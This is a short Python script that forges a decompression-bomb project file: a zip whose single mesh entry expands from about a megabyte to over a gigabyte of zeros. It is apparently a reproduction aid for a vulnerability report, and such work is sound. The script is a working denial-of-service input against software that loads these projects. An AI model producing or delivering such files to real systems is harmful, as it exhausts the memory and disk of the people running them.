#!/usr/bin/python3
"""Writes a project file whose one model is a mesh blob of a gigabyte or more made of
zeros, as a hostile download would be made, with Python's own zipfile (deflated at
level 9, ZIP64):

    forge_mesh_bomb.py OUT MANIFEST TRIANGLES

OUT gets "project.json" (the bytes of the file MANIFEST) and "models/0/source.mesh":
the blob header ("QVLM", 1 vertex, TRIANGLES triangles, little-endian) followed by
the 12 x (1 + TRIANGLES) zero bytes of its lists. Every index is 0, below the vertex
count, so the blob is a valid one: only its size is hostile. 89478485 triangles make
the 1,073,741,844 bytes of the forged project of the report, in about a megabyte.
"""

import struct
import sys
import zipfile


def main():
    out, manifest, triangles = sys.argv[1], sys.argv[2], int(sys.argv[3])
    with open(manifest, "rb") as f:
        manifest_bytes = f.read()
    with zipfile.ZipFile(out, "w", compression=zipfile.ZIP_DEFLATED, compresslevel=9) as z:
        z.writestr("project.json", manifest_bytes)
        with z.open("models/0/source.mesh", "w", force_zip64=True) as f:
            f.write(b"QVLM" + struct.pack("<II", 1, triangles))
            zero = bytes(1 << 20)
            left = 12 * (1 + triangles)
            while left:
                n = min(left, len(zero))
                f.write(zero[:n])
                left -= n


if __name__ == "__main__":
    main()
